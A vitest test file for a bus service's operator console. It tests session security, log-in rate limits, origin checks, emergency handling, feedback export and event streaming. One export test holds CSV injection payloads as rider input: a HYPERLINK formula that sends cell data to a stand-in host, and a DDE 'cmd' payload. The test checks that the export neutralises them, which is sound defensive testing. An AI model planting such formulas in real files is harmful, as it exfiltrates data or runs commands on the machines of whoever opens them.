import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import type { FastifyInstance } from 'fastify';
import { parse } from 'csv-parse/sync';
import * as XLSX from 'xlsx';
import type { Db } from '../src/db/open';
import { openStore, sqliteReportStore } from '../src/reports/sqliteStore';
import { sqliteConsoleStore, type ConsoleStore } from '../src/console/store';
import { hashPassword } from '../src/console/passwords';
import { LOGIN_WINDOW_MS } from '../src/console/api';
import { RESUME_BYTES } from '../src/console/events';
import { tempDir } from './helpers';
import { fixtureDb, liveApp, post, wed, type LiveApp } from './live-helpers';
import { logIn, openStream, operatorCommand } from './console-helpers';

/**
 * Fastify's inject sends localhost:80 as the host unless told otherwise, so for injected requests
 * this is the console's own origin.
 */
const ORIGIN = 'http://localhost:80';
const PASSWORD = 'correct horse battery';

/**
 * The list test compares this whole object with the stored report, so each field has to come back
 * exactly as it was sent.
 */
const emergency = {
  emergencyTopic: 'breakdown' as const,
  emergencyTime: wed('08:15:00'),
  deviceImei: '',
  mobileNo: '9876543210',
  vehicleNo: 'MH12AB1234',
  serviceNo: '207',
  emergencyContacts: '9822012345',
  eventLat: 18.52,
  eventLon: 73.85,
};
/**
 * The default text mixes Devanagari, a comma and double quotes, so the CSV export has to get both
 * its encoding and its quoting right. Fields in over replace the defaults.
 */
const feedback = (over: Record<string, unknown> = {}) => ({
  feedbackTopic: 'BusService',
  feedbackRating: 'bad',
  feedback: 'बस उशिरा आली, "फार" उशिरा',
  feedbackTime: wed('08:10:00'),
  mobileNo: '9876543210',
  emergencyContacts: null,
  eventLat: 18.52,
  eventLon: 73.85,
  ...over,
});

describe('the operator console', () => {
  const tmp = tempDir();
  const reportsDb = `${tmp.dir}/reports.sqlite`;
  let db: Db;
  let done: () => void;
  let live: LiveApp;
  let app: FastifyInstance;
  let accounts: ConsoleStore;
  let cookie: string;
  /** Where the app listens, for the event stream tests. */
  let address: string;

  // Cookie and origin go together because a state-changing request is refused without either of
  // them.
  const as = (c: string, headers: Record<string, string> = {}) => ({ cookie: c, origin: ORIGIN, ...headers });
  // The client address is a parameter because failed log-ins are counted by client as well as by
  // name.
  const login = (name: string, password: string, ip = '10.0.0.1') =>
    app.inject({
      method: 'POST',
      url: '/console/api/session',
      payload: { name, password },
      headers: { origin: ORIGIN },
      remoteAddress: ip,
    });
  // The default headers are worked out at each call, so they pick up the cookie that beforeAll
  // sets after this function is defined.
  const act = (id: number, action: string, note: string, headers = as(cookie)) =>
    app.inject({
      method: 'POST',
      url: `/console/api/emergencies/${id}/${action}`,
      payload: { note },
      headers,
    });

  beforeAll(async () => {
    ({ db, done } = await fixtureDb());
    // Room for every check these tests send at once: the bound on checks has tests of its own.
    live = await liveApp(
      db,
      wed('08:17:00'),
      {},
      { reportsDb, reportRateLimit: 1000 },
      { loginChecksInFlight: 64 },
    );
    app = live.app;
    accounts = sqliteConsoleStore(openStore(reportsDb));
    await accounts.addOperator('asha', await hashPassword(PASSWORD), live.wall.now());
    await accounts.addOperator('ravi', await hashPassword(PASSWORD), live.wall.now());
    const res = await login('asha', PASSWORD);
    expect(res.statusCode).toBe(204);
    cookie = `kavro_console=${res.cookies.find((c) => c.name === 'kavro_console')!.value}`;
    address = await app.listen({ port: 0, host: '127.0.0.1' });
  }, 60_000);
  afterAll(async () => {
    await app?.close();
    done?.();
    tmp.remove();
  });

  it('answers 401 to every console request without a session', async () => {
    const requests = [
      ['GET', '/console/api/session'],
      ['GET', '/console/api/events'],
      ['GET', '/console/api/emergencies'],
      ['POST', '/console/api/emergencies/1/acknowledge'],
      ['POST', '/console/api/emergencies/1/close'],
      ['GET', '/console/api/feedback'],
      ['GET', '/console/api/feedback.csv'],
      ['GET', '/console/api/public-message'],
      ['PUT', '/console/api/public-message'],
      ['DELETE', '/console/api/session'],
    ] as const;
    for (const [method, url] of requests) {
      // Each of the ten requests is tried without a cookie and with one that names no session, 20
      // in all.
      for (const headers of [{}, { cookie: 'kavro_console=not-a-session' }]) {
        // The right origin and a JSON body are sent so that a 403 for either of them cannot stand
        // in for the 401.
        const res = await app.inject({ method, url, headers: { origin: ORIGIN, ...headers }, payload: {} });
        // Method and URL are part of the comparison, so a failure names the request it came from.
        expect([method, url, res.statusCode]).toEqual([method, url, 401]);
        expect(res.headers['x-robots-tag']).toBe('noindex, nofollow');
        expect(res.headers['cache-control']).toBe('no-store');
      }
    }
  });

  it('sets a strict, HTTP-only session cookie for the console path, Secure behind HTTPS', async () => {
    const res = await login('ravi', PASSWORD);
    expect(res.statusCode).toBe(204);
    const set = res.headers['set-cookie'] as string;
    expect(set).toMatch(/HttpOnly/);
    expect(set).toMatch(/SameSite=Strict/);
    expect(set).toMatch(/Path=\/console(;|$)/);
    // This log-in came over plain HTTP, where a browser would not send a Secure cookie back.
    expect(set).not.toMatch(/Secure/);
    // The part before the first semicolon is the name and value. No origin is sent, since reading
    // does not need one.
    const who = await app.inject({ url: '/console/api/session', headers: { cookie: set.split(';')[0] } });
    expect(who.json()).toEqual({ name: 'ravi', timeZone: 'Asia/Kolkata' });

    const { app: behindTls } = await liveApp(
      db,
      wed('08:17:00'),
      {},
      { reportsDb, trustProxy: ['127.0.0.1'] },
    );
    const tls = await behindTls.inject({
      method: 'POST',
      url: '/console/api/session',
      payload: { name: 'ravi', password: PASSWORD },
      headers: {
        origin: 'https://console.example',
        'x-forwarded-proto': 'https',
        'x-forwarded-host': 'console.example',
      },
    });
    expect(tls.statusCode).toBe(204);
    expect(tls.headers['set-cookie']).toMatch(/; Secure/);
    await behindTls.close();
  });

  it('gives one answer for a wrong name and a wrong password, and ends a session on log-out', async () => {
    const wrongName = await login('nobody', PASSWORD, '10.9.0.1');
    const wrongPassword = await login('ravi', 'not the password', '10.9.0.2');
    expect(wrongName.statusCode).toBe(401);
    expect(wrongPassword.statusCode).toBe(401);
    // Equal bodies as well as equal codes: the answer must not tell whether the name exists.
    expect(wrongName.json()).toEqual(wrongPassword.json());

    const res = await login('ravi', PASSWORD, '10.9.0.3');
    const c = `kavro_console=${res.cookies[0].value}`;
    expect(
      (await app.inject({ method: 'DELETE', url: '/console/api/session', headers: as(c), payload: {} }))
        .statusCode,
    ).toBe(204);
    // The old cookie is sent again unchanged, so a 401 shows that the session itself has ended and
    // not merely that the browser was told to drop the cookie.
    expect((await app.inject({ url: '/console/api/emergencies', headers: { cookie: c } })).statusCode).toBe(
      401,
    );
  });

  it('ends a session after 12 hours without a request', async () => {
    const res = await login('ravi', PASSWORD, '10.9.1.1');
    const c = `kavro_console=${res.cookies[0].value}`;
    const start = live.wall.at;
    try {
      live.wall.at = start + 11 * 3600_000;
      expect((await app.inject({ url: '/console/api/session', headers: { cookie: c } })).statusCode).toBe(
        200,
      );
      // Used at 11 h: idle from then on.
      live.wall.at = start + 22 * 3600_000;
      // This is 22 hours after the log-in but 11 after the last request. It would fail if the 12
      // hours ran from the log-in.
      expect((await app.inject({ url: '/console/api/session', headers: { cookie: c } })).statusCode).toBe(
        200,
      );
      // The last request was at 22 h, so the session has now been idle for 12 hours and one
      // second.
      live.wall.at = start + 34 * 3600_000 + 1000;
      expect((await app.inject({ url: '/console/api/session', headers: { cookie: c } })).statusCode).toBe(
        401,
      );
    } finally {
      // Later tests read the same clock, so it goes back even when an expectation fails.
      live.wall.at = start;
    }
  });

  it('refuses log-ins with 429 after 5 failures for a name or 20 from one client, for 10 minutes', async () => {
    // An operator used by this test alone, so that her failures lock out nobody the other tests
    // log in as.
    await accounts.addOperator('meena', await hashPassword(PASSWORD), live.wall.now());
    const start = live.wall.at;
    try {
      // Each failure comes from another address, so only the count for the name can reach 5.
      for (let i = 0; i < 5; i++) expect((await login('meena', 'wrong', `10.1.0.${i}`)).statusCode).toBe(401);
      // Even the right password, from an address meena never logged in from.
      const refused = await login('meena', PASSWORD, '10.1.1.1');
      expect(refused.statusCode).toBe(429);
      expect(Number(refused.headers['retry-after'])).toBeGreaterThan(0);
      // The header is in seconds while the window is in milliseconds. A wait can be no longer than
      // the whole window.
      expect(Number(refused.headers['retry-after'])).toBeLessThanOrEqual(LOGIN_WINDOW_MS / 1000);
      // Another name gets in from the address that was just refused, so the block lies on the name
      // and not on the client.
      expect((await login('ravi', PASSWORD, '10.1.1.1')).statusCode).toBe(204);
      // One second past the window, when the five failures no longer count.
      live.wall.at = start + LOGIN_WINDOW_MS + 1000;
      expect((await login('meena', PASSWORD, '10.1.1.1')).statusCode).toBe(204);

      // One client guessing at many names.
      for (let i = 0; i < 20; i++)
        expect((await login(`guess${i}`, 'wrong', '10.2.0.1')).statusCode).toBe(401);
      // The 20 failures were spread over 20 names, so no name came near its limit of 5. What is
      // refused here is the client.
      expect((await login('meena', PASSWORD, '10.2.0.1')).statusCode).toBe(429);
      // The same name gets in from a neighbouring address, so the refusal just before was not held
      // against it.
      expect((await login('meena', PASSWORD, '10.2.0.2')).statusCode).toBe(204);
    } finally {
      live.wall.at = start;
    }
  });

  it('lets no more than 5 guesses at a name through when they come all at once', async () => {
    await accounts.addOperator('tara', await hashPassword(PASSWORD), live.wall.now());
    // The guesses start together, each from its own address. If a failure were counted only once
    // its password had been checked, many of the 12 could slip in before the count reached 5.
    const answers = await Promise.all(
      Array.from({ length: 12 }, (_, i) => login('tara', `guess ${i}`, `10.3.0.${i}`)),
    );
    const codes = answers.map((r) => r.statusCode).sort();
    expect(codes.filter((c) => c === 401)).toHaveLength(5);
    // The other seven are refused: 12 guesses less the 5 let through.
    expect(codes.filter((c) => c === 429)).toHaveLength(7);
  });

  it('takes state-changing requests only from its own origin with a JSON body (403 otherwise)', async () => {
    const sent = await post(app, 'app/feedback/raiseEmergency.json', emergency);
    const id = (sent.json() as { data: { id: number } }).data.id;
    const cases: [string, Record<string, string>, string | undefined][] = [
      [
        'a foreign origin',
        { cookie, origin: 'https://evil.example', 'content-type': 'application/json' },
        '{}',
      ],
      ['no origin', { cookie, 'content-type': 'application/json' }, '{}'],
      [
        'a form body',
        { cookie, origin: ORIGIN, 'content-type': 'application/x-www-form-urlencoded' },
        'note=x',
      ],
      ['a text body', { cookie, origin: ORIGIN, 'content-type': 'text/plain' }, '{"note":"x"}'],
    ];
    // Each case carries a valid session, so the 403 can come only from the origin or the type of
    // the body.
    for (const [what, headers, payload] of cases) {
      const res = await app.inject({
        method: 'POST',
        url: `/console/api/emergencies/${id}/acknowledge`,
        headers,
        payload,
      });
      expect([what, res.statusCode]).toEqual([what, 403]);
    }
    // A log-in has no session yet, but the origin rule holds for it too, even with the right
    // password.
    const login403 = await app.inject({
      method: 'POST',
      url: '/console/api/session',
      payload: { name: 'asha', password: PASSWORD },
      headers: { origin: 'https://evil.example' },
    });
    expect(login403.statusCode).toBe(403);
    // Nothing was recorded.
    const open = await app.inject({ url: '/console/api/emergencies?state=open', headers: { cookie } });
    // An emergency missing from the list would give undefined here, which is not an empty array,
    // so this also shows that it is still open.
    expect(open.json().items.find((e: { id: number }) => e.id === id)?.history).toEqual([]);
  });

  it('lists emergencies by state, newest first, with the report as sent and its audit trail', async () => {
    const ids: number[] = [];
    for (const topic of ['medical', 'women', 'accident'] as const) {
      const res = await post(app, 'app/feedback/raiseEmergency.json', {
        ...emergency,
        emergencyTopic: topic,
      });
      ids.push(res.json().data.id);
    }
    const open = (
      await app.inject({ url: '/console/api/emergencies?state=open&pageSize=2', headers: { cookie } })
    ).json();
    expect(open.items.map((e: { id: number }) => e.id)).toEqual([ids[2], ids[1]]);
    expect(open.nextBeforeId).toBe(ids[1]);
    expect(open.items[0]).toEqual({
      id: ids[2],
      state: 'open',
      receivedAt: live.wall.at,
      positionUsable: true,
      report: { ...emergency, emergencyTopic: 'accident' },
      history: [],
    });

    const acked = await act(ids[0], 'acknowledge', ' on it ');
    expect(acked.statusCode).toBe(200);
    expect(acked.json().item.history).toEqual([
      { at: live.wall.at, by: 'asha', action: 'acknowledge', note: 'on it' },
    ]);
    // A second acknowledgement, or one after closing, is refused and leaves the trail as it was.
    expect((await act(ids[0], 'acknowledge', 'again')).statusCode).toBe(409);
    const closed = await act(ids[0], 'close', 'ambulance arrived');
    expect(closed.json().item.state).toBe('closed');
    expect((await act(ids[0], 'close', 'twice')).statusCode).toBe(409);
    expect((await act(ids[0], 'acknowledge', 'late')).statusCode).toBe(409);
    // An open one may be closed without acknowledgement.
    expect((await act(ids[1], 'close', 'false alarm')).json().item.state).toBe('closed');
    expect((await act(999_999, 'close', 'x')).statusCode).toBe(404);

    const list = async (state: string) =>
      (await app.inject({ url: `/console/api/emergencies?state=${state}`, headers: { cookie } }))
        .json()
        .items.map((e: { id: number }) => e.id);
    expect(await list('closed')).toEqual([ids[1], ids[0]]);
    expect(await list('open')).toContain(ids[2]);
    expect(await list('open')).not.toContain(ids[0]);
    const trail = (
      await app.inject({ url: '/console/api/emergencies?state=closed', headers: { cookie } })
    ).json().items[1].history;
    expect(trail.map((h: { action: string; note: string }) => [h.action, h.note])).toEqual([
      ['acknowledge', 'on it'],
      ['close', 'ambulance arrived'],
    ]);
    expect(
      (await app.inject({ url: '/console/api/emergencies?state=lost', headers: { cookie } })).statusCode,
    ).toBe(400);
  });

  it('closes only with a note, and reopens a closed emergency with its whole trail', async () => {
    const id = (await post(app, 'app/feedback/raiseEmergency.json', emergency)).json().data.id as number;
    const state = async () =>
      (await app.inject({ url: `/console/api/emergencies?state=open`, headers: { cookie } }))
        .json()
        .items.some((e: { id: number }) => e.id === id)
        ? 'open'
        : 'not open';
    for (const note of ['', '   ']) {
      const res = await act(id, 'close', note);
      expect([note, res.statusCode, res.json().error]).toEqual([
        note,
        400,
        'a note is required to close an emergency',
      ]);
    }
    expect(
      (
        await app.inject({
          method: 'POST',
          url: `/console/api/emergencies/${id}/close`,
          payload: {},
          headers: as(cookie),
        })
      ).statusCode,
    ).toBe(400);
    expect(await state()).toBe('open');
    // Reopening is for what was closed.
    expect((await act(id, 'reopen', '')).statusCode).toBe(409);
    expect((await act(id, 'close', 'sent by mistake')).json().item.state).toBe('closed');
    const reopened = await act(id, 'reopen', '', as(await logIn(address, 'ravi', PASSWORD)));
    expect(reopened.statusCode).toBe(200);
    expect(reopened.json().item.state).toBe('open');
    expect(await state()).toBe('open');
    expect((await act(id, 'acknowledge', 'calling back')).json().item.state).toBe('acknowledged');
    const closed = await act(id, 'close', 'bus towed');
    expect(
      closed
        .json()
        .item.history.map((h: { by: string; action: string; note: string }) => [h.by, h.action, h.note]),
    ).toEqual([
      ['asha', 'close', 'sent by mistake'],
      ['ravi', 'reopen', ''],
      ['asha', 'acknowledge', 'calling back'],
      ['asha', 'close', 'bus towed'],
    ]);
    expect((await act(999_999, 'reopen', '')).statusCode).toBe(404);
  });

  it('takes a position at 0°, 0° or far beyond the network for not reliable, on every way out', async () => {
    // The fixture network's stops lie within 18.52–18.54 N, 73.85–73.88 E.
    const cases: [string, number, number, boolean][] = [
      ['at a stop', 18.52, 73.85, true],
      ['44 km north of the network', 18.94, 73.86, true],
      ['56 km north of the network', 19.04, 73.86, false],
      ['another city', 19.07, 72.87, false],
      ['a phone without a fix', 0, 0, false],
      ['on the equator south of the network', 0, 73.85, false],
    ];
    const stream = await openStream(address, cookie);
    try {
      const sent: number[] = [];
      for (const [, eventLat, eventLon] of cases)
        sent.push(
          (await post(app, 'app/feedback/raiseEmergency.json', { ...emergency, eventLat, eventLon })).json()
            .data.id,
        );
      const listed = (
        await app.inject({ url: '/console/api/emergencies?state=open&pageSize=200', headers: { cookie } })
      ).json().items as { id: number; positionUsable: boolean; report: { eventLat: number } }[];
      const streamed = await Promise.all(
        sent.map(
          async (id) =>
            (await stream.waitFor((e) => e.event === 'emergency' && (e.data as { id: number }).id === id))
              .data as { positionUsable: boolean },
        ),
      );
      for (const [i, [what, lat, , usable]] of cases.entries()) {
        const item = listed.find((e) => e.id === sent[i])!;
        expect([what, item.positionUsable, streamed[i].positionUsable]).toEqual([what, usable, usable]);
        // The report itself is as the rider's phone sent it.
        expect(item.report.eventLat).toBe(lat);
      }
      const acted = await act(sent[3], 'acknowledge', 'calling');
      expect(acted.json().item.positionUsable).toBe(false);
    } finally {
      stream.close();
    }
  });

  it('filters feedback and exports exactly the filtered rows as CSV with Marathi intact', async () => {
    const day = 24 * 3600_000;
    const start = live.wall.at;
    try {
      await post(app, 'app/feedback/addCommuterFeedback.json', feedback());
      await post(
        app,
        'app/feedback/addCommuterFeedback.json',
        feedback({ feedbackRating: '', feedback: 'no rating' }),
      );
      // Only the time of receipt moves on. The feedbackTime of all three is the same Wednesday
      // morning, so the date filters below must go by receipt to tell them apart.
      live.wall.at = start + day;
      await post(
        app,
        'app/feedback/addCommuterFeedback.json',
        feedback({ feedbackTopic: 'Driving', feedback: 'next day' }),
      );
    } finally {
      live.wall.at = start;
    }
    const get = async (q: string) =>
      (await app.inject({ url: `/console/api/feedback?${q}`, headers: { cookie } }))
        .json()
        .items.map((f: { report: { feedback: string } }) => f.report.feedback);
    // The rating leaves out the second feedback and the topic the third.
    expect(await get('topic=BusService&rating=bad')).toEqual(['बस उशिरा आली, "फार" उशिरा']);
    expect(await get('rating=none')).toEqual(['no rating']);
    // Both ends of the range are included, so the same date twice means that one day.
    expect(await get('from=2026-12-17&to=2026-12-17')).toEqual(['next day']);
    expect(await get('from=2026-12-16&to=2026-12-16')).toHaveLength(2);
    // 30 February does not exist. It is refused and not rolled over into March.
    expect(
      (await app.inject({ url: '/console/api/feedback?from=2026-02-30', headers: { cookie } })).statusCode,
    ).toBe(400);

    const csv = await app.inject({
      url: '/console/api/feedback.csv?topic=BusService&rating=bad',
      headers: { cookie },
    });
    expect(csv.headers['content-type']).toBe('text/csv; charset=utf-8');
    expect(csv.headers['content-disposition']).toMatch(/attachment/);
    expect(csv.body).toContain('\r\n');
    // The bom option drops a byte order mark at the start, which would otherwise stick to the
    // first heading.
    const rows = parse(csv.body, { bom: true }) as string[][];
    expect(rows[0].slice(0, 5)).toEqual(['id', 'received (Asia/Kolkata)', 'topic', 'rating', 'feedback']);
    // One data row, so the export kept to the filter. The time is the clock's 08:17 in the zone
    // that the heading names.
    expect(rows.slice(1).map((r) => [r[1], r[4]])).toEqual([
      ['2026-12-16 08:17:00', 'बस उशिरा आली, "फार" उशिरा'],
    ]);
  });

  it('exports feedback as data a spreadsheet reads: no formula, every row whole, numbers as typed', async () => {
    // What riders type that a spreadsheet would run, or split a record on.
    const texts = [
      '=HYPERLINK("http://x.example/?"&A1,"click")',
      '+1+cmd|" /C calc"!A0',
      '-2+3',
      '@SUM(1,2)',
      '\t=1+1',
      '\r=1+1',
      'one line\rforged,row,of,cells',
      'two\nlines',
      'ends at a CR\r',
      '=',
      'plain, "quoted" text',
    ];
    const phones = ['+919999999999', '09822012345', '+९१ ९८००० ०००१२', '-5'];
    const start = live.wall.at;
    try {
      live.wall.at = start + 5 * 24 * 3600_000;
      for (const [i, text] of texts.entries())
        await post(
          app,
          'app/feedback/addCommuterFeedback.json',
          feedback({
            feedbackTopic: 'CommuterApp',
            feedback: text,
            mobileNo: phones[i % phones.length],
            vehicleNo: i === 0 ? '=1+2' : 'MH12AB1234',
            deviceImei: '356938035643809',
          }),
        );
    } finally {
      live.wall.at = start;
    }
    const csv = await app.inject({
      url: '/console/api/feedback.csv?topic=CommuterApp&from=2026-12-21',
      headers: { cookie },
    });
    expect(csv.statusCode).toBe(200);
    const book = XLSX.read(csv.body, { type: 'string' });
    const sheet = book.Sheets[book.SheetNames[0]];
    const cells = Object.entries(sheet).filter(([ref]) => !ref.startsWith('!')) as [
      string,
      XLSX.CellObject,
    ][];
    expect(cells.filter(([, c]) => c.f !== undefined)).toEqual([]);
    const rows = XLSX.utils.sheet_to_json<unknown[]>(sheet, { header: 1, raw: true, defval: '' });
    const header = rows[0] as string[];
    expect(rows).toHaveLength(texts.length + 1);
    for (const row of rows) expect(row).toHaveLength(header.length);
    const column = (name: string) =>
      rows
        .slice(1)
        .map((r) => r[header.indexOf(name)])
        .reverse();
    // Each text reads as typed, a neutralised one after the mark of a text cell.
    expect(column('feedback')).toEqual(texts.map((t) => (/^[=+\-@\t\r]/.test(t) ? `'${t}` : t)));
    expect(column('vehicleNo')[0]).toBe("'=1+2");
    // Phone numbers and device ids stay text with every digit and the plus (a spreadsheet keeps a
    // cell with the leading mark as text).
    expect(column('mobileNo')).toEqual(texts.map((_, i) => `'${phones[i % phones.length]}`));
    expect(new Set(column('deviceImei'))).toEqual(new Set(["'356938035643809"]));
    // What the server writes itself stays a number.
    expect(column('eventLat').every((v) => v === 18.52)).toBe(true);
    // A strict reader of the format agrees on the records.
    const strict = parse(csv.body, { bom: true }) as string[][];
    expect(
      strict
        .slice(1)
        .map((r) => r[4])
        .reverse(),
    ).toEqual(column('feedback'));
  });

  it('refuses a note or message with a lone UTF-16 surrogate, and keeps a whole pair as typed', async () => {
    const id = (await post(app, 'app/feedback/raiseEmergency.json', emergency)).json().data.id as number;
    // Escaped in the JSON text, as a client that cut a string in the middle of a pair sends it.
    const raw = (method: 'POST' | 'PUT', url: string, body: Record<string, string>, text: string) =>
      app.inject({
        method,
        url,
        headers: { ...as(cookie), 'content-type': 'application/json' },
        payload: JSON.stringify(body).replace('PLACEHOLDER', text),
      });
    const sends = [
      [
        'acknowledge',
        (t: string) => raw('POST', `/console/api/emergencies/${id}/acknowledge`, { note: 'PLACEHOLDER' }, t),
      ],
      [
        'message en',
        (t: string) => raw('PUT', '/console/api/public-message', { en: 'PLACEHOLDER', mr: 'x' }, t),
      ],
      [
        'message mr',
        (t: string) => raw('PUT', '/console/api/public-message', { en: 'x', mr: 'PLACEHOLDER' }, t),
      ],
    ] as const;
    const before = (await app.inject({ url: '/console/api/public-message', headers: { cookie } })).json();
    for (const [what, send] of sends)
      for (const lone of ['on it \\ud83d', '\\ude8c bus', 'a\\udc00\\ud800b']) {
        const res = await send(lone);
        expect([what, lone, res.statusCode]).toEqual([what, lone, 400]);
        expect(res.json().error).toMatch(/surrogate/);
      }
    // Nothing was recorded.
    expect((await app.inject({ url: '/console/api/public-message', headers: { cookie } })).json()).toEqual(
      before,
    );
    const open = (
      await app.inject({ url: '/console/api/emergencies?state=open', headers: { cookie } })
    ).json();
    expect(open.items.find((e: { id: number }) => e.id === id).history).toEqual([]);
    // A whole pair is kept as typed.
    expect((await sends[0][1]('bus \\ud83d\\ude8c on the way')).json().item.history[0].note).toBe(
      'bus 🚌 on the way',
    );
  });

  it("sets the main menu's public message for every rider, and falls back to the settings when emptied", async () => {
    // Another server on the same store, which hears of no change: it reads the store again once
    // its copy is two seconds old.
    const other = await liveApp(db, wed('08:17:00'), {}, { reportsDb, publicMessage: 'From the settings' });
    // Reads both texts as a rider's app does: first the English key, then the Devanagari one.
    const menu = async (a: FastifyInstance) => {
      const text = async (key: string) =>
        (await a.inject({ url: `/api/app/account/getSystemConfig/*/${key}` })).json().configList[key];
      return [await text('SERVER_SCALEUP_MESSAGE'), await text('SERVER_SCALEUP_MESSAGE_DEVANAGARI')];
    };
    // A request is what sets off the new reading of the store, and it may itself still be answered
    // from the old copy. So this asks once, lets the reading finish, and leaves the checking to
    // the next call of menu. It moves only the other server's own clock.
    const later = async (ms: number) => {
      other.wall.at += ms;
      await menu(other.app);
      // The read it started is done after a turn.
      await new Promise((r) => setImmediate(r));
    };
    try {
      const set = (en: string, mr: string) =>
        app.inject({
          method: 'PUT',
          url: '/console/api/public-message',
          payload: { en, mr },
          headers: as(cookie),
        });
      expect(await menu(other.app)).toEqual(['From the settings', '']);
      expect((await set('Route 5 diverted', 'मार्ग ५ वळवला')).statusCode).toBe(200);
      // The server that took the change shows it at once, with no time passing.
      expect(await menu(app)).toEqual(['Route 5 diverted', 'मार्ग ५ वळवला']);
      await later(1000);
      // One second on, the copy is still young enough to be served.
      expect(await menu(other.app)).toEqual(['From the settings', '']);
      await later(1500);
      // The two steps add up to 2.5 seconds, past the two-second age, so the store has been read
      // again.
      expect(await menu(other.app)).toEqual(['Route 5 diverted', 'मार्ग ५ वळवला']);
      expect((await app.inject({ url: '/console/api/public-message', headers: { cookie } })).json()).toEqual({
        en: 'Route 5 diverted',
        mr: 'मार्ग ५ वळवला',
      });
      // One language only: riders of the other read it too.
      await set('', 'फक्त मराठी');
      expect(await menu(app)).toEqual(['फक्त मराठी', 'फक्त मराठी']);
      expect((await set('', '')).statusCode).toBe(200);
      // Another 2.5 seconds makes the other server's copy too old again, so it learns that the
      // message was emptied.
      await later(2500);
      expect(await menu(other.app)).toEqual(['From the settings', '']);
      // 501 characters are over the limit for one text.
      expect((await set('x'.repeat(501), '')).statusCode).toBe(400);
    } finally {
      await other.app.close();
    }
  });

  it('streams new reports and actions to open consoles, and resumes from Last-Event-ID', async () => {
    const first = await openStream(address, cookie);
    const second = await openStream(address, await logIn(address, 'ravi', PASSWORD));
    try {
      const id = (
        await post(app, 'app/feedback/raiseEmergency.json', { ...emergency, emergencyTopic: 'medical' })
      ).json().data.id as number;
      // Both operators' streams get the report, not just that of the one whose cookie the other
      // tests use.
      for (const s of [first, second]) {
        const e = await s.waitFor((x) => x.event === 'emergency' && (x.data as { id: number }).id === id);
        expect(e.data).toMatchObject({
          id,
          state: 'open',
          report: { emergencyTopic: 'medical', mobileNo: '9876543210' },
        });
      }
      // The id of the last event this console received is the point it resumes from.
      const seen = first.events[first.events.length - 1].id;
      // Closed before the acknowledgement and the feedback, so this console misses both.
      first.close();
      await act(id, 'acknowledge', 'calling');
      // Once the second console has the acknowledgement it has certainly been sent out, so the
      // first one really did miss it.
      await second.waitFor(
        (x) =>
          (x.data as { id: number; state: string }).id === id &&
          (x.data as { state: string }).state === 'acknowledged',
      );
      const fb = (
        await post(app, 'app/feedback/addCommuterFeedback.json', feedback({ feedback: 'while away' }))
      ).json().data.id;

      // Back with the id of the last event seen: what was missed, from the store.
      const back = await openStream(address, cookie, seen);
      await back.waitFor(
        (x) => x.event === 'emergency' && (x.data as { state: string }).state === 'acknowledged',
      );
      await back.waitFor((x) => x.event === 'feedback' && (x.data as { id: number }).id === fb);
      // A resumed stream brings the missed emergency as it stands now, not each state it went
      // through, so no open version turns up.
      expect(
        back.events.some((x) => x.event === 'emergency' && (x.data as { state: string }).state === 'open'),
      ).toBe(false);
      back.close();
    } finally {
      // Closed here too in case a step failed before the close in the middle of the test.
      first.close();
      second.close();
    }
  });

  it('tells a console that missed more than one resumption sends to read its lists afresh', async () => {
    const first = await openStream(address, cookie);
    await post(app, 'app/feedback/addCommuterFeedback.json', feedback({ feedback: 'before' }));
    const last = await first.waitFor(
      (e) => (e.data as { report: { feedback: string } }).report?.feedback === 'before',
    );
    first.close();
    const reports = sqliteReportStore(openStore(reportsDb));
    for (let i = 0; i < 501; i++)
      await reports.addFeedback(feedback({ feedback: `missed ${i}` }) as never, live.wall.now());
    const back = await openStream(address, cookie, last.id);
    try {
      await back.waitFor((e) => e.event === 'reset');
      // What the resumption replayed comes before its reset; rows the server's own watch of the
      // store noticed meanwhile may follow it as live events.
      const replayed = back.events.slice(
        0,
        back.events.findIndex((e) => e.event === 'reset'),
      );
      expect(replayed.filter((e) => e.event === 'feedback')).toHaveLength(500);
    } finally {
      back.close();
    }
  });

  it('sends a console resuming from an old id a bounded number of bytes, then tells it to read afresh', async () => {
    const first = await openStream(address, cookie);
    await post(app, 'app/feedback/addCommuterFeedback.json', feedback({ feedback: 'before the long ones' }));
    const last = await first.waitFor(
      (e) => (e.data as { report: { feedback: string } }).report?.feedback === 'before the long ones',
    );
    first.close();
    // Far fewer reports than one resumption may count, but long ones: more bytes than it sends.
    const reports = sqliteReportStore(openStore(reportsDb));
    const long = 'ख'.repeat(1990);
    for (let i = 0; i < 60; i++)
      await reports.addFeedback(feedback({ feedback: `${i} ${long}` }) as never, live.wall.now());
    const back = await openStream(address, cookie, last.id);
    try {
      await back.waitFor((e) => e.event === 'reset');
      const sent = back.events.filter((e) => e.event === 'feedback');
      const bytes = sent.reduce((n, e) => n + Buffer.byteLength(JSON.stringify(e.data)), 0);
      expect(sent.length).toBeGreaterThan(0);
      expect(sent.length).toBeLessThan(60);
      expect(bytes).toBeLessThanOrEqual(RESUME_BYTES);
      // What it was sent is the oldest it missed, in order.
      expect(
        sent.map((e) => (e.data as { report: { feedback: string } }).report.feedback.split(' ')[0]),
      ).toEqual(sent.map((_, i) => String(i)));
    } finally {
      back.close();
    }
  });

  it('manages accounts from the command line, in the store of the settings', async () => {
    // Names the same store file as the running app, so what the command changes applies to its
    // log-ins without a restart.
    const env = { REPORTS_DB: reportsDb, DATABASE_URL: '' };
    const added = await operatorCommand(['add', 'kiran'], env, 'a long enough password\n');
    expect(added).toMatchObject({ code: 0 });
    // The password must not be repeated in the command's output.
    expect(added.out).not.toContain('a long enough password');
    // Code 1 means that the name is already taken, while the two cases after it give 2 for a name
    // or a password that is not acceptable.
    expect((await operatorCommand(['add', 'kiran'], env, 'another password\n')).code).toBe(1);
    expect((await operatorCommand(['add', 'bad name'], env, 'a long enough password\n')).code).toBe(2);
    expect((await operatorCommand(['add', 'short'], env, 'short\n')).code).toBe(2);
    expect((await login('kiran', 'a long enough password', '10.5.0.1')).statusCode).toBe(204);
    // The m flag lets the match start at any line, as the list holds the other operators too.
    expect((await operatorCommand(['list'], env)).out).toMatch(/^kiran\t/m);
    expect((await operatorCommand(['remove', 'kiran'], env)).code).toBe(0);
    // The password was right a moment ago, so the refusal comes from the removal.
    expect((await login('kiran', 'a long enough password', '10.5.0.2')).statusCode).toBe(401);
  }, 60_000);
});
